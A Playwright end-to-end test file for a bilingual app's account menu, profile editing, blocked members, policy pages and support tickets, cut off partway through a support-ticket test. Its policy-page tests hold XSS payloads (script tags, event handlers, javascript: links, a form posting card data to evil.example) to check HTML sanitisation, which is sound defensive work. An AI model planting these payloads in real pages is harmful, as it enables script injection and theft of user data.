import type { APIRequestContext, Locator, Page } from '@playwright/test';
import { expectNoSeriousA11yViolations } from './support/axe';
import { pick as t } from './support/languageText';
import {
  addFault,
  captureOpenedLinks,
  closeGuestFilter,
  issueToken,
  expect,
  openApp,
  pressEscapeIn,
  storedValue,
  storeGuest,
  storeSignedInMember,
  test,
  topPage,
  topRoute,
} from './support/fixtures';
import type { E2eLanguage } from './support/fixtures';

// Mona (member 1) has blocked Hana and Sami and has two support tickets.
const MONA = 1;

/**
 * Polls rather than reading once, because a tap returns before the route has changed. The route
 * must equal the given string exactly, and ten seconds without a match fails the test.
 */
async function expectTopRoute(page: Page, route: string): Promise<void> {
  await expect.poll(() => topRoute(page), { timeout: 10_000 }).toBe(route);
}

/** Starts the app and opens the Account tab of the shell. */
async function openAccountTab(page: Page, language: E2eLanguage): Promise<void> {
  // The session and any init script have to be set before this call, because an init script only
  // reaches documents loaded after it was added. The guest check below compares the stored text
  // with `{"t":"bool","v":true}` character for character, so a different key order in the store
  // would skip closing the filter.
  await openApp(page);
  // A guest's home puts its filter over the shell just after it opens: close it first.
  if ((await storedValue(page, 'guest-user')) === JSON.stringify({ t: 'bool', v: true })) await closeGuestFilter(page);
  // Waits until the shell is on top before looking for its tab, because `topPage` would otherwise
  // search whatever still covers it.
  await expectTopRoute(page, '/mainRoute');
  await topPage(page).getByRole('tab', { name: t(language, 'Account', 'حسابي') }).click();
  await expect(topPage(page).getByRole('heading', { name: t(language, 'Account', 'حسابي') })).toBeVisible();
}

/**
 * Taps a tile of the menu on top and waits for its route, so the caller can query the new screen
 * straight away. The exact match matters because Playwright otherwise accepts any button whose
 * name merely contains the text.
 */
async function openTile(page: Page, name: string, route: string): Promise<void> {
  await topPage(page).getByRole('button', { name, exact: true }).click();
  await expectTopRoute(page, route);
}

/** Opens Mona's "Photos do not upload" ticket from the account tab; gives its message field once it takes text. */
async function openPhotosTicket(page: Page, language: E2eLanguage): Promise<Locator> {
  await openAccountTab(page, language);
  await openTile(page, t(language, 'Support', 'الدعم الفني'), '/supportChatRoute');
  await topPage(page).getByRole('button', { name: /Photos do not upload|الصور لا تُرفع/ }).click();
  await expectTopRoute(page, '/messageTicketRoute');
  const field = topPage(page).getByRole('textbox', { name: t(language, 'Write your message', 'اكتب رسالتك') });
  await expect(field).toBeEnabled();
  return field;
}

/**
 * Asks the server directly, outside the page, with the token from sign-in. It therefore still
 * works after the app has dropped its own session, which is how the deletion test sees the 401.
 * The reply is requested in English whatever language the test runs in, so compare ids or typed
 * texts rather than translated names. The body is parsed for error replies too, so a reply that is
 * not JSON makes this throw.
 */
async function memberGet(request: APIRequestContext, token: string, path: string) {
  const response = await request.get(path, { headers: { Authorization: `Bearer ${token}`, Language: 'en' } });
  return { status: response.status(), body: (await response.json()) as { data?: unknown } };
}

test.describe('account menu', () => {
  test('a member gets nine tiles ending with "Log out" and the "Delete account" row', async ({ page, request, language }) => {
    await storeSignedInMember(page, request, MONA);
    // Collects the method of each profile request. The listener is attached before the app opens,
    // so a request made during start-up is caught as well.
    const profileRequests: string[] = [];
    page.on('request', (sent) => {
      // Comparing the pathname alone ignores host and query, and keeps `/api/v1/edit_profile` out
      // of the list.
      if (new URL(sent.url()).pathname === '/api/v1/profile') profileRequests.push(sent.method());
    });
    await openAccountTab(page, language);
    const titles = [
      t(language, 'Personal data', 'البيانات الشخصية'),
      t(language, 'Favorite', 'المفضلة'),
      t(language, 'Blocked users', 'المستخدمين المحظوريين'),
      t(language, 'Language', 'اللغة'),
      t(language, 'Support', 'الدعم الفني'),
      t(language, 'Contact us', 'اتصل بنا'),
      t(language, 'Privacy Policy', 'سياسة الخصوصية'),
      t(language, 'Terms and conditions', 'شروط الاستخدام'),
      t(language, 'Log out', 'تسجيل خروج'),
    ];
    // An exact match keeps a short title such as "Support" from also finding longer texts that
    // contain it, which Playwright would reject as ambiguous.
    for (const title of titles) await expect(topPage(page).getByText(title, { exact: true })).toBeVisible();
    await expect(topPage(page).getByText(t(language, 'Delete account', 'حذف الحساب'))).toBeVisible();
    // Polled because the tiles can be visible before the request goes out. The list must be
    // exactly one GET: a second load of the profile by then would give `['GET', 'GET']` and fail.
    await expect.poll(() => profileRequests).toEqual(['GET']);
    await expectNoSeriousA11yViolations(page, 'the account menu of a member');
  });

  test('a guest gets five tiles ending with "Login", no deletion, and no profile request', async ({ page, language }) => {
    await storeGuest(page);
    const profileRequests: string[] = [];
    page.on('request', (sent) => {
      if (new URL(sent.url()).pathname === '/api/v1/profile') profileRequests.push(sent.method());
    });
    await openAccountTab(page, language);
    // Seeing the "Login" tile first proves that the menu is drawn. Without it the absence checks
    // below would also pass on a page that is still empty.
    await expect(topPage(page).getByText(t(language, 'Login', 'تسجيل دخول'), { exact: true })).toBeVisible();
    for (const hidden of [t(language, 'Personal data', 'البيانات الشخصية'), t(language, 'Delete account', 'حذف الحساب'), t(language, 'Log out', 'تسجيل خروج')]) {
      await expect(topPage(page).getByText(hidden, { exact: true })).toHaveCount(0);
    }
    // Read once, without polling: an empty list is true from the start, so polling would add
    // nothing. The check stands after the menu has been drawn to give a wrong request time to show
    // up.
    expect(profileRequests).toEqual([]);
    await expectNoSeriousA11yViolations(page, 'the account menu of a guest');

    await topPage(page).getByRole('button', { name: t(language, 'Login', 'تسجيل دخول'), exact: true }).click();
    await expectTopRoute(page, '/signInRoute');
    // Counted over the whole page, not just the top route: a single `data-route` element means
    // sign-in replaced the shell instead of being laid over it.
    await expect(page.locator('[data-route]')).toHaveCount(1);
  });

  // Runs in both directions, because `other` is whichever language the test did not start in.
  // Starting in English, it presses "Language ar" and then expects `dir="rtl"` and Arabic labels
  // with no reload in between.
  test('the language toggle turns the whole app around at once', async ({ page, language }) => {
    await storeGuest(page);
    await openAccountTab(page, language);
    const other: E2eLanguage = language === 'ar' ? 'en' : 'ar';
    // The button is labelled in the current language but names the target one, so the words come
    // from `language` and the code from `other`.
    await topPage(page).getByRole('button', { name: t(language, `Language ${other}`, `اللغة ${other}`) }).click();
    await expect(page.locator('html')).toHaveAttribute('dir', other === 'ar' ? 'rtl' : 'ltr');
    await expect(topPage(page).getByRole('heading', { name: t(other, 'Account', 'حسابي') })).toBeVisible();
    await expect(topPage(page).getByRole('tab', { name: t(other, 'Home', 'الرئيسية') })).toBeVisible();
    await expect(topPage(page).getByText(t(other, 'Contact us', 'اتصل بنا'), { exact: true })).toBeVisible();
    // The same button is now found by its name in the new language, still ending in the same code,
    // and reports itself pressed.
    await expect(topPage(page).getByRole('button', { name: t(other, `Language ${other}`, `اللغة ${other}`) })).toHaveAttribute('aria-pressed', 'true');
    // Only looks for the language code inside the stored entry, which leaves the format around it
    // open.
    expect(await storedValue(page, 'language')).toContain(other);
  });

  test('share hands the store address alone to the share sheet', async ({ page, language }) => {
    await page.addInitScript(() => {
      const shared: ShareData[] = [];
      Object.assign(window, { sharedForTest: shared });
      Object.defineProperty(navigator, 'share', { value: (data: ShareData) => (shared.push(data), Promise.resolve()), configurable: true });
    });
    await storeGuest(page);
    await openAccountTab(page, language);
    await topPage(page).getByRole('button', { name: t(language, 'Share the app', 'مشاركة التطبيق') }).click();
    // The recorded object has to hold `text` and nothing else: a title or a separate `url` in the
    // payload would fail the comparison. The array also shows that one tap shares once.
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { sharedForTest: ShareData[] }).sharedForTest))
      .toEqual([{ text: 'https://play.google.com/store/apps/details?id=com.kavelo.app' }]);
  });

  test('sign-out asks first, then leaves sign-in as the only route with the session gone', async ({ page, request, language }) => {
    await storeSignedInMember(page, request, MONA);
    await openAccountTab(page, language);
    await topPage(page).getByRole('button', { name: t(language, 'Log out', 'تسجيل خروج'), exact: true }).click();
    // The sheet is itself the top page once it opens, so its texts and buttons are searched there
    // and not in the menu beneath.
    const sheet = topPage(page);
    await expect(sheet.getByText(t(language, 'Are you sure to exit the application', 'هل انت متاكد من الخروج من التطبيق'))).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the sign-out sheet');
    await sheet.getByRole('button', { name: t(language, 'Sinout', 'خروج') }).click();
    await expectTopRoute(page, '/signInRoute');
    // One remaining route means that neither the sheet nor the shell is left under sign-in, so
    // there is no signed-in screen to go back to.
    await expect(page.locator('[data-route]')).toHaveCount(1);
    // Both entries have to go: the token that proves the session and the stored profile beside it.
    // Either one left behind would fail here.
    expect(await storedValue(page, 'token')).toBeNull();
    expect(await storedValue(page, 'profile-user')).toBeNull();
  });

  test('deleting the account removes it on the server and lands on sign-in', async ({ page, request, language }) => {
    // The token is kept because the app erases its own copy. It is needed at the end to ask the
    // server about the deleted account.
    const token = await storeSignedInMember(page, request, MONA);
    await openAccountTab(page, language);
    await topPage(page).getByRole('button', { name: t(language, 'Delete account', 'حذف الحساب') }).click();
    const sheet = topPage(page);
    await expect(sheet.getByText(t(language, 'Are you sure to delete your account?', 'هل أنت متأكد من حذف حسابك؟'))).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the delete-account sheet');
    await sheet.getByRole('button', { name: t(language, 'Confirm', 'تأكيد') }).click();
    // Looked for on the whole page, so the message is found whichever route is on top while the
    // sheet gives way to sign-in.
    await expect(page.getByText(t(language, 'Your account has been deleted.', 'تم حذف حسابك.'))).toBeVisible();
    await expectTopRoute(page, '/signInRoute');
    // The token that worked at sign-in is now refused, which shows that the account went on the
    // server and not just on this device.
    expect((await memberGet(request, token, '/api/v1/profile')).status).toBe(401);
    expect(await storedValue(page, 'token')).toBeNull();
  });

  test('a refused deletion keeps the sheet open with both buttons back', async ({ page, request, language }) => {
    await storeSignedInMember(page, request, MONA);
    // Limited to DELETE, because the menu loads the profile with a GET on the same path and that
    // one must still succeed.
    await addFault(request, { path: '/api/v1/profile', method: 'DELETE', status: 500 });
    await openAccountTab(page, language);
    await topPage(page).getByRole('button', { name: t(language, 'Delete account', 'حذف الحساب') }).click();
    await topPage(page).getByRole('button', { name: t(language, 'Confirm', 'تأكيد') }).click();
    await expect(page.getByText(t(language, 'Something went wrong!', 'حدث خطأ ما!'))).toBeVisible();
    // Both buttons being enabled again shows that the busy state ended with the refusal, so the
    // member can retry or leave. Finding them through `topPage` also proves that the sheet is
    // still open.
    await expect(topPage(page).getByRole('button', { name: t(language, 'Confirm', 'تأكيد') })).toBeEnabled();
    await expect(topPage(page).getByRole('button', { name: t(language, 'Cancel', 'إلغاء') })).toBeEnabled();
  });
});

test.describe('profile editing', () => {
  function countProfileSaves(page: Page): { readonly count: number } {
    const seen = { count: 0 };
    page.on('request', (sent) => {
      if (new URL(sent.url()).pathname === '/api/v1/edit_profile') seen.count += 1;
    });
    return seen;
  }

  // A 1x1 PNG.
  const photo = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==', 'base64');

  async function openProfile(page: Page, language: E2eLanguage): Promise<void> {
    await openTile(page, t(language, 'Personal data', 'البيانات الشخصية'), '/myAccountRoute');
    // The member's country is chosen again once the countries arrive.
    await expect(topPage(page).getByRole('combobox').first()).not.toHaveText(/^$/);
    await expect(topPage(page).getByRole('button', { name: 'حفظ' })).toBeEnabled();
  }

  /** Opens the personal data, picks a photo and goes back without saving. */
  async function pickPhotoAndLeave(page: Page, language: E2eLanguage, name: string): Promise<void> {
    await openProfile(page, language);
    const chooser = page.waitForEvent('filechooser');
    await topPage(page).getByRole('button', { name: t(language, 'Change the profile photo', 'تغيير صورة الملف الشخصي') }).click();
    await (await chooser).setFiles({ name, mimeType: 'image/png', buffer: photo });
    await expect(topPage(page).locator('[data-picked-photo]')).toBeVisible();
    await topPage(page).getByRole('button', { name: t(language, 'Back', 'رجوع') }).click();
    await expectTopRoute(page, '/mainRoute');
  }

  test('saves a new name and a new photo, then closes', async ({ page, request, language }) => {
    const token = await storeSignedInMember(page, request, MONA);
    const before = (await memberGet(request, token, '/api/v1/profile')).body.data as { image: string | null };
    await openAccountTab(page, language);
    await openProfile(page, language);
    await expectNoSeriousA11yViolations(page, 'the profile editing screen');

    const name = topPage(page).getByRole('textbox', { name: t(language, 'Name', 'الاسم') });
    await name.fill('Mona Saved');
    const chooser = page.waitForEvent('filechooser');
    await topPage(page).getByRole('button', { name: t(language, 'Change the profile photo', 'تغيير صورة الملف الشخصي') }).click();
    await (await chooser).setFiles({ name: 'me.png', mimeType: 'image/png', buffer: photo });
    await expect(topPage(page).locator('[data-picked-photo]')).toBeVisible();

    await topPage(page).getByRole('button', { name: 'حفظ' }).click();
    await expect(page.getByText(t(language, 'Your information has been updated.', 'تم تحديث بياناتك.'))).toBeVisible();
    await expectTopRoute(page, '/mainRoute');
    const after = (await memberGet(request, token, '/api/v1/profile')).body.data as { full_name: string; image: string | null; email: string };
    expect(after.full_name).toBe('Mona Saved');
    expect(after.image).not.toBeNull();
    expect(after.image).not.toBe(before.image);
    expect(after.email).toBe('mona@kavelo.test');
  });

  test('a photo picked and left unsaved is sent nothing, shows again at the next opening and goes with its save', async ({ page, request, language }) => {
    const token = await storeSignedInMember(page, request, MONA);
    const before = (await memberGet(request, token, '/api/v1/profile')).body.data as { image: string | null };
    const saves = countProfileSaves(page);
    await openAccountTab(page, language);
    await pickPhotoAndLeave(page, language, 'me.png');
    expect(saves.count).toBe(0);

    await openProfile(page, language);
    await expect(topPage(page).locator('[data-picked-photo]')).toBeVisible();
    await topPage(page).getByRole('button', { name: 'حفظ' }).click();
    await expect(page.getByText(t(language, 'Your information has been updated.', 'تم تحديث بياناتك.'))).toBeVisible();
    expect(saves.count).toBe(1);
    const after = ((await memberGet(request, token, '/api/v1/profile')).body.data as { image: string | null }).image;
    expect(after).not.toBeNull();
    expect(after).not.toBe(before.image);
  });

  test('a photo Mona picked and left unsaved is gone for Omar after her sign-out, and his Save keeps his own', async ({ page, request, language }) => {
    const OMAR = 2;
    const omarToken = await issueToken(request, OMAR);
    const omarBefore = ((await memberGet(request, omarToken, '/api/v1/profile')).body.data as { image: string | null }).image;
    expect(omarBefore).not.toBeNull();

    await storeSignedInMember(page, request, MONA);
    await openAccountTab(page, language);
    await pickPhotoAndLeave(page, language, 'mona.png');
    await topPage(page).getByRole('button', { name: t(language, 'Log out', 'تسجيل خروج'), exact: true }).click();
    await topPage(page).getByRole('button', { name: t(language, 'Sinout', 'خروج') }).click();
    await expectTopRoute(page, '/signInRoute');

    // Omar signs in on the same phone, without a restart.
    await topPage(page).getByRole('textbox', { name: t(language, 'Email', 'البريد إلكتروني') }).fill('omar@kavelo.test');
    await topPage(page).getByLabel(t(language, 'Password', 'كلمة المرور')).fill('kavelo123');
    await topPage(page).getByRole('button', { name: t(language, 'Login', 'تسجيل دخول'), exact: true }).click();
    await expectTopRoute(page, '/mainRoute');
    await topPage(page).getByRole('tab', { name: t(language, 'Account', 'حسابي') }).click();
    await openProfile(page, language);
    await expect(topPage(page).getByRole('textbox', { name: t(language, 'Name', 'الاسم') })).toHaveValue(t(language, 'Omar Said', 'عمر سعيد'));
    await expect(topPage(page).locator('[data-picked-photo]')).toHaveCount(0);

    await topPage(page).getByRole('button', { name: 'حفظ' }).click();
    await expect(page.getByText(t(language, 'Your information has been updated.', 'تم تحديث بياناتك.'))).toBeVisible();
    const omarAfter = ((await memberGet(request, omarToken, '/api/v1/profile')).body.data as { image: string | null }).image;
    expect(omarAfter).toBe(omarBefore);
  });

  test('an empty name is refused under its field and nothing is sent', async ({ page, request, language }) => {
    await storeSignedInMember(page, request, MONA);
    const sent: string[] = [];
    page.on('request', (request) => {
      if (new URL(request.url()).pathname === '/api/v1/edit_profile') sent.push(request.method());
    });
    await openAccountTab(page, language);
    await openProfile(page, language);
    await topPage(page).getByRole('textbox', { name: t(language, 'Name', 'الاسم') }).fill('');
    await topPage(page).getByRole('button', { name: 'حفظ' }).click();
    await expect(topPage(page).getByText(t(language, 'The field is required', 'الحقل مطلوب'))).toBeVisible();
    expect(sent).toEqual([]);
    expect(await topRoute(page)).toBe('/myAccountRoute');
  });

  test('a refused save keeps what was typed on screen', async ({ page, request, language }) => {
    await storeSignedInMember(page, request, MONA);
    await addFault(request, { path: '/api/v1/edit_profile', status: 500 });
    await openAccountTab(page, language);
    await openProfile(page, language);
    const address = topPage(page).getByRole('textbox', { name: t(language, 'Address', 'العنوان') });
    await address.fill('12 Nile Street');
    await topPage(page).getByRole('button', { name: 'حفظ' }).click();
    await expect(page.getByText(t(language, 'Something went wrong!', 'حدث خطأ ما!'))).toBeVisible();
    await expect(topPage(page).getByRole('button', { name: 'حفظ' })).toBeEnabled();
    await expect(address).toHaveValue('12 Nile Street');
    expect(await topRoute(page)).toBe('/myAccountRoute');
  });
});

test.describe('blocked members', () => {
  test('unblocking a member removes the row here and on the server', async ({ page, request, language }) => {
    const token = await storeSignedInMember(page, request, MONA);
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Blocked users', 'المستخدمين المحظوريين'), '/blockedUsersRoute');
    // The server gives members' names in the app's language, so the rows are found by the
    // translated name.
    const hana = t(language, 'Hana Youssef', 'هنا يوسف');
    const sami = t(language, 'Sami Alzahrani', 'سامي الزهراني');
    await expect(topPage(page).getByText(hana)).toBeVisible();
    await expect(topPage(page).getByText(sami)).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the blocked members screen');

    // Each button carries the member's name in its label, which is the only thing that tells the
    // rows' buttons apart for this query and for a screen reader.
    const unblock = topPage(page).getByRole('button', { name: t(language, `Unblock ${hana}`, `إلغاء حظر ${hana}`) });
    expect(await unblock.boundingBox()).toMatchObject({ width: 40, height: 40 });
    await expect(unblock).toHaveCSS('background-color', 'rgb(52, 168, 83)');
    // Member 6 is Hana. The fault only delays the reply by 800 ms and sets no status, so the
    // unblock still goes through. The delay keeps the request open long enough to see the grey
    // buttons.
    await addFault(request, { path: '/api/v1/toggle-block-action/6', delayMs: 800, times: 1 });
    await unblock.click();
    // Every row's button greys while the request runs.
    await expect(topPage(page).getByRole('button', { name: t(language, `Unblock ${sami}`, `إلغاء حظر ${sami}`) })).toHaveCSS('background-color', 'rgb(126, 132, 141)');
    // Hana's row must leave the list without a reload while Sami's stays, which rules out a list
    // that was simply emptied.
    await expect(topPage(page).getByText(hana)).toHaveCount(0);
    await expect(topPage(page).getByText(sami)).toBeVisible();
    const left = (await memberGet(request, token, '/api/v1/blocked-users')).body.data as { id: number }[];
    // Compared by id because `memberGet` answers in English whatever the screen shows. Of members
    // 6 and 7 only Sami, 7, is still blocked.
    expect(left.map((member) => member.id)).toEqual([7]);
  });

  test('each row shows the photo the server sends for the member, and a member without one the fallback', async ({ page, request, language }) => {
    await storeSignedInMember(page, request, MONA);
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Blocked users', 'المستخدمين المحظوريين'), '/blockedUsersRoute');
    // Finds the whole list row by a name in it, so that a photo can be tied to its own member and
    // not just to the screen.
    const row = (name: string) => topPage(page).getByRole('listitem').filter({ hasText: name });
    const samiPhoto = row(t(language, 'Sami Alzahrani', 'سامي الزهراني')).locator('img[src$="/photos/member-7.jpg"]');
    await expect(samiPhoto).toBeVisible();
    // A visible image element can still be a broken one. `complete` alone is also true after a
    // failed load, so the natural width must be above 0 to show that the picture was decoded.
    expect(await samiPhoto.evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth > 0)).toBe(true);
    expect(await samiPhoto.boundingBox()).toMatchObject({ width: 54, height: 54 });
    // Matches any address under `/photos/`, not one file, so Hana's row fails if it borrows
    // another member's picture.
    await expect(row(t(language, 'Hana Youssef', 'هنا يوسف')).locator('img[src*="/photos/"]')).toHaveCount(0);
  });

  test('a refused first load shows the empty view instead of a blank screen', async ({ page, request, language }) => {
    await storeSignedInMember(page, request, MONA);
    // A status of 500 is an answer, and this screen treats an answered refusal as having nothing
    // to show. The next test covers no answer at all, which leads to the retry view instead.
    await addFault(request, { path: '/api/v1/blocked-users', status: 500 });
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Blocked users', 'المستخدمين المحظوريين'), '/blockedUsersRoute');
    await expect(topPage(page).getByText(t(language, 'There is no data to display', 'لا يوجد بيانات للعرض'))).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the blocked members screen with nothing to show');
  });

  test('a first load without an answer shows the retry view, and retry loads the list', async ({ page, request, language }) => {
    await storeSignedInMember(page, request, MONA);
    // The request is left hanging, so the retry view appears only once the app gives up waiting.
    // `times: 1` spends the fault on the first load and lets the retry reach the real list.
    await addFault(request, { path: '/api/v1/blocked-users', drop: 'hang', times: 1 });
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Blocked users', 'المستخدمين المحظوريين'), '/blockedUsersRoute');
    const retry = topPage(page).getByRole('button', { name: t(language, 'try again', 'إعادة المحاولة') });
    await expect(retry).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the blocked members retry view');
    await retry.click();
    await expect(topPage(page).getByText(t(language, 'Hana Youssef', 'هنا يوسف'))).toBeVisible();
  });
});

test.describe('privacy policy and terms', () => {
  test('each page shows its own text, also after a late reply of the other', async ({ page, request, language }) => {
    await storeGuest(page);
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Privacy Policy', 'سياسة الخصوصية'), '/privacyPolicyRoute');
    await expect(topPage(page).getByRole('heading', { name: t(language, 'Privacy policy', 'سياسة الخصوصية'), level: 2 })).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the privacy policy');
    await topPage(page).getByRole('button', { name: t(language, 'Back', 'رجوع') }).click();
    await expectTopRoute(page, '/mainRoute');

    // The policy answers late: it is asked for, left, and the terms opened meanwhile.
    await addFault(request, { path: '/api/v1/pages/1', delayMs: 1500, times: 1 });
    const lateReply = page.waitForResponse((response) => new URL(response.url()).pathname === '/api/v1/pages/1');
    await openTile(page, t(language, 'Privacy Policy', 'سياسة الخصوصية'), '/privacyPolicyRoute');
    await topPage(page).getByRole('button', { name: t(language, 'Back', 'رجوع') }).click();
    await openTile(page, t(language, 'Terms and conditions', 'شروط الاستخدام'), '/termsAndConditionsRoute');
    const termsHeading = topPage(page).getByRole('heading', { name: t(language, 'Terms and conditions', 'الشروط والأحكام'), level: 2 });
    await expect(termsHeading).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the terms and conditions');
    await lateReply;
    await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))));
    await expect(termsHeading).toBeVisible();
    await expect(topPage(page).getByText(t(language, 'We never sell your data.', 'لا نبيع بياناتك أبداً.'))).toHaveCount(0);
  });

  for (const fault of [
    { name: 'a server error', fault: { status: 500, times: 1 } },
    { name: 'a reply that is not JSON', fault: { rawBody: 'not json', times: 1 } },
    { name: 'no answer', fault: { drop: 'hang' as const, times: 1 } },
  ]) {
    test(`${fault.name} ends in the retry view, whose retry shows the page`, async ({ page, request, language }) => {
      await storeGuest(page);
      await addFault(request, { path: '/api/v1/pages/2', ...fault.fault });
      await openAccountTab(page, language);
      await openTile(page, t(language, 'Terms and conditions', 'شروط الاستخدام'), '/termsAndConditionsRoute');
      const retry = topPage(page).getByRole('button', { name: t(language, 'try again', 'إعادة المحاولة') });
      await expect(retry).toBeVisible();
      await expectNoSeriousA11yViolations(page, 'the terms retry view');
      await retry.click();
      await expect(topPage(page).getByRole('heading', { name: t(language, 'Terms and conditions', 'الشروط والأحكام'), level: 2 })).toBeVisible();
    });
  }

  const hostile = [
    '<h2>Hostile policy</h2>',
    '<script>window.ranForTest = "script"</script>',
    '<img src="missing.png" onerror="window.ranForTest = \'onerror\'">',
    '<p onclick="window.ranForTest = \'onclick\'">Readable policy text</p>',
    '<a href="javascript:window.ranForTest=\'link\'">A script link</a>',
    '<a href="https://example.com/more">More details</a>',
    '<iframe srcdoc="<script>parent.ranForTest = \'iframe\'</script>"></iframe>',
    '<form action="https://evil.example/steal"><input name="card"><button>Send</button></form>',
    // Every other element that can carry a link: image map areas, SVG links in both attributes, upper-case tags.
    '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==" width="120" height="40" usemap="#out" alt="Map picture">',
    '<map name="out"><area shape="rect" coords="0,0,120,40" href="https://evil.example/area" alt="Area link"></map>',
    '<MAP NAME="OUT2"><AREA SHAPE="rect" COORDS="0,0,120,40" HREF="javascript:window.ranForTest=\'area\'" ALT="Script area"></MAP>',
    '<svg width="200" height="180"><a href="https://example.com/svg"><text x="100" y="20" text-anchor="middle">SVG link</text></a>' +
      '<a xlink:href="https://example.com/xlink"><text x="100" y="90" text-anchor="middle">SVG xlink link</text></a>' +
      '<A HREF="javascript:window.ranForTest=\'svg\'"><text x="100" y="160" text-anchor="middle">SVG script link</text></A></svg>',
    '<A HREF="HTTPS://example.com/upper">Upper-case link</A>',
    // A blank paragraph between the parts keeps each link's 48 px hit area off its neighbours.
  ].join('<p>&nbsp;</p>');

  test('the same hostile HTML runs its scripts when put into a page unsanitised', async ({ page }) => {
    await storeGuest(page);
    await openApp(page);
    await page.evaluate((html) => {
      const probe = document.createElement('div');
      probe.innerHTML = html;
      document.body.append(probe);
    }, hostile);
    await expect.poll(() => page.evaluate(() => (window as unknown as { ranForTest?: string }).ranForTest)).toBeDefined();
  });

  test('a hostile page renders its text and runs nothing; its links open only outside the app', async ({ page, request, language }) => {
    const opened = await captureOpenedLinks(page);
    await storeGuest(page);
    await addFault(request, { path: '/api/v1/pages/1', rawBody: JSON.stringify({ success: true, code: 200, message: '', data: { description: hostile } }) });
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Privacy Policy', 'سياسة الخصوصية'), '/privacyPolicyRoute');
    const text = topPage(page).locator('[data-page-text]');
    await expect(text.getByText('Readable policy text')).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'a hostile policy page');
    await expect(text.locator('script, iframe, form, input, button, [onerror], [onclick]')).toHaveCount(0);

    await expect(text.locator('map, area')).toHaveCount(0);

    const origin = new URL(page.url()).origin;
    const left: string[] = [];
    page.on('framenavigated', (frame) => {
      if (frame === page.mainFrame() && new URL(frame.url()).origin !== origin) left.push(frame.url());
    });
    const clicks = [
      text.getByText('Readable policy text'),
      text.getByText('A script link'),
      text.getByText('More details'),
      text.getByRole('img', { name: 'Map picture' }),
      text.getByText('SVG link', { exact: true }),
      text.getByText('SVG xlink link'),
      text.getByText('SVG script link'),
      text.getByText('Upper-case link'),
    ];
    for (const target of clicks) {
      await target.click();
      expect(new URL(page.url()).origin).toBe(origin);
    }
    await expect
      .poll(opened)
      .toEqual(['https://example.com/more', 'https://example.com/svg', 'https://example.com/xlink', 'https://example.com/upper']);
    expect(left).toEqual([]);
    expect(await page.evaluate(() => (window as unknown as { ranForTest?: string }).ranForTest)).toBeUndefined();
    expect(await topRoute(page)).toBe('/privacyPolicyRoute');
  });
});

test.describe('support tickets', () => {
  test('opens a ticket in the sheet and exchanges messages on it', async ({ page, request, language }) => {
    const token = await storeSignedInMember(page, request, MONA);
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Support', 'الدعم الفني'), '/supportChatRoute');
    await expect(topPage(page).getByText(t(language, 'Photos do not upload', 'الصور لا تُرفع'))).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the support tickets screen');

    const add = t(language, 'Add a new support ticket', 'اضافة تذكرة دعم جديدة');
    await topPage(page).getByRole('button', { name: add }).click();
    const sheet = page.getByRole('dialog', { name: add });
    await expect(sheet).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the new-ticket sheet');
    await sheet.getByRole('button', { name: add }).click();
    await expect(sheet.getByText(t(language, 'The field is required', 'الحقل مطلوب'))).toHaveCount(2);

    await sheet.getByRole('textbox', { name: t(language, 'Ticket title', 'عنوان التذكرة') }).fill('Lost my favourites');
    await sheet.getByRole('textbox', { name: t(language, 'Ticket description', 'وصف التذكرة') }).fill('They vanished after the update.');
    await sheet.getByRole('button', { name: add }).click();
    await expect(sheet).toBeHidden();
    await expectTopRoute(page, '/supportChatRoute');
    const card = topPage(page).getByRole('button', { name: /Lost my favourites/ });
    await expect(card).toBeVisible();
    expect((await card.boundingBox())?.height).toBe(64);

    await card.click();
    await expectTopRoute(page, '/messageTicketRoute');
    await expect(topPage(page).getByText('They vanished after the update.')).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the ticket messages screen');

    const field = topPage(page).getByRole('textbox', { name: t(language, 'Write your message', 'اكتب رسالتك') });
    const send = topPage(page).getByRole('button', { name: t(language, 'Send', 'إرسال') });
    await field.fill('   ');
    await send.click();
    await expect(page.getByText(t(language, 'Please fill in the field', 'الرجاء ملئ الحقل'))).toBeVisible();

    await field.fill(' Any news? ');
    await send.click();
    await expect(topPage(page).getByText('Any news?')).toBeVisible();
    await expect(field).toHaveValue('');
    const tickets = (await memberGet(request, token, '/api/v1/support-chat')).body.data as { id: number; subject: string }[];
    const created = tickets.find((ticket) => ticket.subject === 'Lost my favourites');
    const thread = (await memberGet(request, token, `/api/v1/support-chat/${created?.id}`)).body.data as { messages: { content: string }[] };
    expect(thread.messages.map((message) => message.content)).toEqual([' Any news? ', 'They vanished after the update.']);
    // The newest message stands lowest, next to the field.
    const bubbles = topPage(page).locator('[data-bubble-side]');
    const [first, second] = [await bubbles.nth(0).boundingBox(), await bubbles.nth(1).boundingBox()];
    expect(first?.y ?? 0).toBeGreaterThan(second?.y ?? 0);
  });

  test('a long thread opens at its newest message, next to the field', async ({ page, request, language }) => {
    const token = await storeSignedInMember(page, request, MONA);
    for (let index = 1; index <= 14; index += 1) {
      const sent = await request.post('/api/v1/send-support-chat-message/1', {
        headers: { Authorization: `Bearer ${token}` },
        data: { content: `Follow-up number ${index}` },
      });
      expect(sent.ok()).toBe(true);
    }
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Support', 'الدعم الفني'), '/supportChatRoute');
